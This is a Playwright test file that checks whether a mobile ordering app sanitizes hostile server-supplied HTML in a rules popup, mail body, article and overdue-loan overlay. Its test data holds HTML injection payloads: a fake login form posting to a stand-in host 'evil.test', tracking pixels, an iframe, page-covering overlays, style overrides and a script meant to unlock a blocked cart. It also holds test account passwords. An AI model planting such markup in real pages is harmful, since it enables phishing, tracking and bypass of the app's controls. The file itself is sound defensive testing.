// Hostile server markup planted through sim/ into each kind of box that shows it: the draw
// rules popup, the cart's overdue-loan overlay, a mail body and an article. In each: no form
// or password field, nothing outside its box, no request to a foreign origin, the page's own
// styles unchanged; and an overdue notice that cleans to nothing still locks the cart.
import { expect, test, type Page } from '@playwright/test';
import { ANDROID_UA, APP, SIM, signInThroughScreen, sim } from './helpers';

test.use({ userAgent: ANDROID_UA });

const CUST = { code: '450101100001', password: 'Nh@2026ab' };
const OVERDUE = { code: '450101100007', password: 'Xj@2026kl' };
const EVIL = 'http://evil.test';
const PAGE_BG = 'rgb(1, 2, 3)';

const HOSTILE = [
  // a leading sheet would be parsed into the head: this one follows text
  `<i>开头</i><style>body{background:${PAGE_BG}!important}button{visibility:hidden!important}</style>`,
  `<link rel="stylesheet" href="${EVIL}/x.css">`,
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">整页覆盖层</div>',
  `<form action="${EVIL}/login"><input name="u"><input type="password" name="p"><button>登录</button></form>`,
  `<img src="${EVIL}/pixel.gif"><img srcset="${EVIL}/2x.gif 2x"><img src="//evil.test/p.gif">`,
  `<p style="background-image:url(${EVIL}/bg.gif);margin-left:-500px;width:3000px">偏移</p>`,
  '<table width="99999"><tr><td width="99999">很宽的表格</td></tr></table>',
  `<a href="${EVIL}/win">领奖</a><span style="font-size:400px;line-height:900px">大</span>`,
  '<svg width="2000" height="2000"><rect width="2000" height="2000"/></svg>',
  `<iframe src="${EVIL}/"></iframe><b>正文</b>`,
].join('');

const plant = (fields: Record<string, string>) =>
  fetch(`${SIM}/__sim/markup`, { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ fields }) });

/** Every request the page makes to an origin other than the deployment's and sim/'s. */
function foreignRequests(page: Page): string[] {
  const seen: string[] = [];
  page.on('request', (r) => {
    const origin = new URL(r.url()).origin;
    if (origin !== APP && origin !== SIM && !r.url().startsWith('data:')) seen.push(r.url());
  });
  return seen;
}

/** The box shows the planted text and keeps every one of its elements inside itself; the page keeps its looks. */
async function expectContained(page: Page, box: string, foreign: string[]): Promise<void> {
  await expect(page.locator(box)).toContainText('正文');
  await expect(page.locator(box)).toContainText('整页覆盖层');
  await page.waitForLoadState('networkidle');
  const out = await page.evaluate((sel) => {
    const el = document.querySelector(sel)!;
    const b = el.getBoundingClientRect();
    const escaping = [...el.querySelectorAll('*')]
      .filter((c) => {
        const r = c.getBoundingClientRect();
        return r.left < b.left - 1 || r.top < b.top - 1 || r.right > b.right + 1 || r.bottom > b.bottom + 1;
      })
      .map((c) => c.tagName);
    return {
      escaping,
      fields: document.querySelectorAll('form, input[type="password"]').length + el.querySelectorAll('input, button, select, textarea').length,
      pictures: el.querySelectorAll('img').length,
      background: getComputedStyle(document.body).backgroundColor,
      hiddenButtons: [...document.querySelectorAll('button')].filter((x) => getComputedStyle(x).visibility === 'hidden').length,
      boxWider: b.width > innerWidth + 1,
    };
  }, box);
  expect({ ...out, foreign }).toEqual({
    escaping: [],
    fields: 0,
    pictures: 0,
    background: expect.not.stringMatching(/^rgb\(1, 2, 3\)$/),
    hiddenButtons: 0,
    boxWider: false,
    foreign: [],
  });
}

test.beforeEach(async () => {
  await sim.reset();
});

// planted fields would answer in the files that follow
test.afterAll(async () => {
  await plant({});
});

test('the draw rules popup keeps hostile rules inside itself', async ({ page }) => {
  await plant({ taskDesc: HOSTILE });
  const foreign = foreignRequests(page);
  await signInThroughScreen(page, CUST.code, CUST.password);
  await page.goto(`${APP}/views/activity/luckydraw/poundsEgg.html?taskId=T202612021`);
  await expect(page.locator('#taskTitle')).toHaveText('砸金蛋赢好礼');
  await page.locator('#showTaskDesc').click();
  await expect(page.locator('#popTitle')).toHaveText('活动说明');
  await expectContained(page, '#introText .pop__rules', foreign);
  await expect(page.locator('#commit')).toBeVisible();
  await page.locator('#commit').click();
  await expect(page.locator('#popTitle')).toBeHidden();
});

test('a mail body keeps hostile markup inside itself', async ({ page }) => {
  await plant({ mailContent: HOSTILE });
  const foreign = foreignRequests(page);
  await signInThroughScreen(page, CUST.code, CUST.password);
  await page.goto(`${APP}/views/mail/mailDetail.html?mailId=M00001&inOrOut=IN`);
  await expectContained(page, '#mailContent', foreign);
  // the planted link is text only
  await expect(page.locator('#mailContent a')).toHaveCount(0);
});

test('an article keeps hostile markup inside itself', async ({ page }) => {
  await plant({ noticeContent: HOSTILE });
  const foreign = foreignRequests(page);
  await signInThroughScreen(page, CUST.code, CUST.password);
  await page.goto(`${APP}/views/notice/noticeDetail.html?pageFlag=noticeList&seq=1001&comId=11450101&busiType=10`);
  await expect(page.locator('#title')).toHaveText('通知：本周订货时间调整为周一至周三');
  await expectContained(page, '#content', foreign);
});

test('the overdue overlay keeps hostile markup inside itself, and one that cleans to nothing still locks the cart', async ({ page }) => {
  await plant({ CRV_OVERDUE_TIP: HOSTILE });
  const foreign = foreignRequests(page);
  await signInThroughScreen(page, OVERDUE.code, OVERDUE.password);
  await page.goto(`${APP}/views/market/cgtCart.html`);
  await expect(page.locator('#overdueMask')).toBeVisible();
  await expectContained(page, '#overdueTip', foreign);

  await plant({ CRV_OVERDUE_TIP: '<script>window.__overdueRan=1</script><style>.cart__mask{display:none}</style>' });
  await signInThroughScreen(page, OVERDUE.code, OVERDUE.password);
  await page.goto(`${APP}/views/market/cgtCart.html`);
  await expect(page.locator('#QNPROGRESS')).toHaveCount(0);
  await expect(page.locator('#overdueMask')).toBeVisible();
  await expect(page.locator('#overdueLoan')).toBeVisible();
  expect((await page.locator('#overdueTip').innerHTML()).trim()).toBe('');
  await page.waitForLoadState('networkidle');
  // neither a tap, nor focus, nor keys reach the cart beneath: no submission starts
  const later: string[] = [];
  page.on('request', (r) => later.push(r.url()));
  const submit = page.locator('#submitCo');
  const at = (await submit.boundingBox())!;
  await page.mouse.click(at.x + at.width / 2, at.y + at.height / 2);
  await submit.focus();
  expect(await page.evaluate(() => document.activeElement?.id ?? '')).not.toBe('submitCo');
  await page.keyboard.press('Enter');
  await page.keyboard.press('Space');
  const inCart: boolean[] = [];
  for (let i = 0; i < 8; i++) {
    await page.keyboard.press('Tab');
    inCart.push(await page.evaluate(() => !!document.activeElement?.closest('.cart')));
  }
  expect(inCart).not.toContain(true);
  await page.waitForLoadState('networkidle');
  await expect(page.locator('.van-dialog:visible, #QNPROGRESS')).toHaveCount(0);
  expect(later).toEqual([]);
  expect(await page.evaluate(() => (window as any).__overdueRan)).toBeUndefined();
});
